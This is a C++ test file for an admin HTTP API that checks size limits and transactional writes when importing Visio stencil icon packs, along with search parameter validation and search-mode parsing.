  master.attribute("NameU").set_value(std::string(120, 'm').c_str());
  master.attribute("Name").set_value(std::string(120, 'm').c_str());
  auto renamed = (*vf)->SaveVsdxBytes();
  ASSERT_TRUE(renamed);
  std::string refused = Unique("long-master");
  Reply r = Call("POST", "/icon-packs/import", {{"name", refused}, {"data", b64(*renamed)}});
  EXPECT_EQ(r.status, 400) << r.raw;
  EXPECT_TRUE(r.Message().starts_with("master name exceeds maximum length (100 chars)")) << r.Message();
  EXPECT_EQ(One("SELECT count(*)::text FROM icon_pack WHERE name = $1", store::postgres::Args(refused)), "0");
}

// A stencil naming one large part many times is read and converted once: every master
// becomes an icon, none dropped. Stencils whose parts together hold more XML than
// one import reads are refused with 413 naming the bound, and nothing is stored.
TEST_F(AdminHTTP, StencilPartsAreReadOnceAndBounded) {
  auto b64 = [](std::string_view bytes) { return EncodeBase64(std::vector<uint8_t>(bytes.begin(), bytes.end())); };
  // A master part of `rows` geometry rows (about 60 bytes each) and a text.
  auto part = [](int rows, const std::string& text) {
    std::string r;
    for (int i = 0; i < rows; ++i)
      r += "<Row T='LineTo' IX='" + std::to_string(i + 2) + "'><Cell N='X' V='0.5'/><Cell N='Y' V='1'/></Row>";
    return vsdx::testing::MasterContents(
        "<Shape ID='1' Type='Shape'><Cell N='PinX' V='0.5'/><Cell N='PinY' V='0.5'/><Cell N='Width' V='1'/>"
        "<Cell N='Height' V='1'/><Cell N='LocPinX' V='0.5'/><Cell N='LocPinY' V='0.5'/><Section N='Geometry' "
        "IX='0'><Row T='MoveTo' IX='1'><Cell N='X' V='0'/><Cell N='Y' V='0'/></Row>" +
        r + "</Section><Text>" + text + "</Text></Shape>");
  };
  std::vector<vsdx::testing::StencilMaster> shared;
  for (int i = 0; i < 40; ++i) shared.push_back({"Router " + std::to_string(i), "master1.xml"});
  const std::string one = part(16000, "r");
  ASSERT_GT(one.size(), 1u << 20);
  std::string name = Unique("shared-part");
  Reply ok = Call("POST", "/icon-packs/import",
                  {{"name", name}, {"data", b64(vsdx::testing::BuildStencil(shared, {{"master1.xml", one}}))}},
                  &s_->engineer_token);
  ASSERT_EQ(ok.status, 201) << ok.raw.substr(0, 400);
  ASSERT_EQ(ok.body["icons"].size(), 40u);
  EXPECT_EQ(ok.body["icon_count"], 40);
  for (size_t i = 0; i < 40; ++i) {
    EXPECT_EQ(ok.body["icons"][i]["name"], "Router " + std::to_string(i));
    EXPECT_EQ(ok.body["icons"][i]["svg_data"], ok.body["icons"][0]["svg_data"]);
  }

  // Five different parts of about 7 MiB each: over the 32 MiB one import reads.
  std::map<std::string, std::string> parts;
  std::vector<vsdx::testing::StencilMaster> distinct;
  for (int i = 1; i <= 5; ++i) {
    const std::string file = "master" + std::to_string(i) + ".xml";
    parts[file] = part(100000, "p" + std::to_string(i));
    distinct.push_back({"Part " + std::to_string(i), file});
  }
  const std::string big = vsdx::testing::BuildStencil(distinct, parts);
  ASSERT_LT(big.size(), 4u << 20) << "the upload itself is small";
  std::string refused = Unique("too-much-xml");
  Reply r = Call("POST", "/icon-packs/import", {{"name", refused}, {"data", b64(big)}}, &s_->engineer_token);
  EXPECT_EQ(r.status, 413) << r.raw.substr(0, 400);
  EXPECT_EQ(r.Message(), "stencil too large: its parts hold more than 32 MiB of XML");
  EXPECT_EQ(One("SELECT count(*)::text FROM icon_pack WHERE name = $1", store::postgres::Args(refused)), "0");
  // Four of them fit.
  distinct.pop_back();
  parts.erase("master5.xml");
  Reply fits = Call("POST", "/icon-packs/import",
                    {{"name", Unique("four-parts")}, {"data", b64(vsdx::testing::BuildStencil(distinct, parts))}},
                    &s_->engineer_token);
  EXPECT_EQ(fits.status, 201) << fits.raw.substr(0, 400);
  EXPECT_EQ(fits.body["icons"].size(), 4u);
}

// What an import stores is bounded as what it reads is: masters naming one part share
// its conversion but each stores a copy, so a few kilobytes of upload naming a large
// part many times are refused with 413 naming the bound before anything is written,
// and the same part named by fewer masters, or a small part named by as many, is
// imported whole.
TEST_F(AdminHTTP, StencilIconsAreBoundedByWhatTheyStore) {
  auto b64 = [](std::string_view bytes) { return EncodeBase64(std::vector<uint8_t>(bytes.begin(), bytes.end())); };
  // The shared-part seed's box, its text grown to `text_bytes`.
  auto part = [](size_t text_bytes) {
    return vsdx::testing::MasterContents(vsdx::testing::FontBoxShape("Calibri", std::string(text_bytes, 'r')));
  };
  auto stencil = [&](int masters, const std::string& body) {
    std::vector<vsdx::testing::StencilMaster> list;
    for (int i = 0; i < masters; ++i) list.push_back({"Router " + std::to_string(i), "master1.xml"});
    return vsdx::testing::BuildStencil(list, {{"master1.xml", body}});
  };
  const std::string large = part(1400 << 10), small = part(1);
  const std::string refused_message = "stencil too large: its icons hold more than 32 MiB of SVG";
  struct Case {
    const char* what;
    int masters;
    const std::string* part;
    int status;
  } cases[] = {
      {"200 masters naming a 1.4 MiB part: about 280 MiB stored", 200, &large, 413},
      {"30 masters naming it: about 42 MiB", 30, &large, 413},
      {"20 masters naming it: about 28 MiB", 20, &large, 201},
      {"40 masters naming a small part", 40, &small, 201},
  };
  for (const auto& c : cases) {
    const std::string upload = stencil(c.masters, *c.part);
    if (c.masters == 200) {
      ASSERT_LT(upload.size(), 16u << 10) << "the upload itself is a few kilobytes";
    }
    const std::string name = Unique("bounded-icons");
    Reply r = Call("POST", "/icon-packs/import", {{"name", name}, {"data", b64(upload)}}, &s_->engineer_token);
    EXPECT_EQ(r.status, c.status) << c.what << ": " << r.raw.substr(0, 300);
    const std::string packs =
        One("SELECT count(*)::text FROM icon_pack WHERE name = $1", store::postgres::Args(name));
    const std::string icons = One(
        "SELECT count(*)::text FROM icon_pack_icon i JOIN icon_pack p ON p.id = i.pack_id WHERE p.name = $1",
        store::postgres::Args(name));
    if (c.status == 413) {
      EXPECT_EQ(r.Message(), refused_message) << c.what;
      EXPECT_EQ(packs, "0") << c.what;
      EXPECT_EQ(icons, "0") << c.what;
      continue;
    }
    ASSERT_EQ(r.body["icons"].size(), static_cast<size_t>(c.masters)) << c.what;
    EXPECT_EQ(icons, std::to_string(c.masters)) << c.what;
    size_t stored = 0;
    for (const auto& icon : r.body["icons"]) stored += icon["svg_data"].get<std::string>().size();
    EXPECT_LE(stored, 32u << 20) << c.what;
  }
}

TEST(CopyNames, UniqueAndCut) {
  std::set<std::string> taken = {"Router (copy)"};
  EXPECT_EQ(handlers::LayoutsHandler::uniqueCopyName("Router", {}), "Router (copy)");
  EXPECT_EQ(handlers::LayoutsHandler::uniqueCopyName("Router", taken), "Router (copy 2)");
  std::string long_name = std::string(79, 'a') + " " + std::string(10, 'b');
  EXPECT_EQ(handlers::LayoutsHandler::uniqueCopyName(long_name, {}), std::string(79, 'a') + " (copy)");
}

// ---- search ----

// An imported pack and its icons are written in one transaction: an icon the batch
// refuses (two masters of one name) leaves neither the pack nor any of its icons.
TEST_F(AdminHTTP, AnImportedPackIsWrittenWithAllItsIconsOrNotAtAll) {
  auto write_pack = [&](const std::string& name, const std::vector<std::string>& icon_names) {
    return DB().WithTx(bg, [&](store::Store& tx) -> Status {
      store::IconPack pack;
      pack.Name = name;
      if (auto st = tx.CreateIconPack(bg, pack); !st) return st;
      std::vector<store::IconPackIcon> icons;
      for (const auto& n : icon_names) {
        store::IconPackIcon i;
        i.PackID = pack.ID;
        i.Name = n;
        i.SVGData = "<svg xmlns=\"http://www.w3.org/2000/svg\"/>";
        i.Width = i.Height = 200;
        icons.push_back(i);
      }
      return tx.CreateIconPackIconsBatch(bg, icons);
    });
  };
  const std::string refused = Unique("pack");
  auto st = write_pack(refused, {"Router", "Switch", "Router"});
  ASSERT_FALSE(st);
  EXPECT_EQ(store::SQLState(st.error()), "23505") << st.error().message();
  EXPECT_EQ(One("SELECT count(*)::text FROM icon_pack WHERE name = $1", store::postgres::Args(refused)), "0");
  EXPECT_EQ(One("SELECT count(*)::text FROM icon_pack_icon i JOIN icon_pack p ON p.id = i.pack_id WHERE p.name = $1",
                store::postgres::Args(refused)),
            "0");
  const std::string kept = Unique("pack");
  ASSERT_TRUE(write_pack(kept, {"Router", "Switch"}));
  EXPECT_EQ(One("SELECT count(*)::text FROM icon_pack_icon i JOIN icon_pack p ON p.id = i.pack_id WHERE p.name = $1",
                store::postgres::Args(kept)),
            "2");
}

TEST_F(AdminHTTP, GlobalSearchChecksItsParameters) {
  Chain c = MakeChain(65090);
  AddDevice("127.40.0.1", c.area);
  EXPECT_EQ(Call("GET", "/search").Message(), "q query parameter is required");
  EXPECT_EQ(Call("GET", "/search?q=" + std::string(201, 'a')).Message(), "q exceeds maximum length of 200 characters");
  EXPECT_EQ(Call("GET", "/search?q=" + std::string(200, 'a')).status, 200);
  Reply hit = Call("GET", "/search?q=127.40.0.1&limit=51", nullptr, &s_->operator_token);
  ASSERT_EQ(hit.status, 200) << hit.raw;
  ASSERT_FALSE(hit.body["devices"].empty()) << hit.raw;
  EXPECT_EQ(hit.body["devices"][0]["router_id"], "127.40.0.1");
  Reply miss = Call("GET", "/search?q=zz-no-such-device");
  EXPECT_EQ(miss.body["devices"], json::array());
  EXPECT_EQ(miss.body["interfaces"], json::array());
}

TEST(SearchMode, TermsAndModes) {
  struct Case {
    const char* mode;
    const char* term;
    const char* want_term;
    const char* want_mode;
  } cases[] = {
      {"regex", "^core-", "^core-", "regex"},
      {"regex", "(", "(", "text"},
      {"regex", "!^core-", "^core-", "regex_negate"},
      {"REGEX", "^core-", "^core-", "text"},
      {"", "!", "", "text_negate"},
      {"regex", "(a+)+$", "(a+)+$", "regex"},
      {"regex", "(?<=a)b", "(?<=a)b", "text"},  // look-behind is not RE2
      {"text", " padded ", " padded ", "text"},
  };
  const httpd::Endpoint declared = {.holds = httpd::kStoreRead, .summary = "search", .params = handlers::kSearchModeParams()};
  for (const auto& c : cases) {
    httpd::Request req;
    req.query = std::string("search_mode=") + c.mode;
    auto [term, mode] = handlers::parseSearchMode(httpd::Input(req, declared), c.term);
    EXPECT_EQ(term, c.want_term) << c.mode << " " << c.term;
    EXPECT_EQ(mode, c.want_mode) << c.mode << " " << c.term;
  }
}

}  // namespace
}  // namespace lantix::api
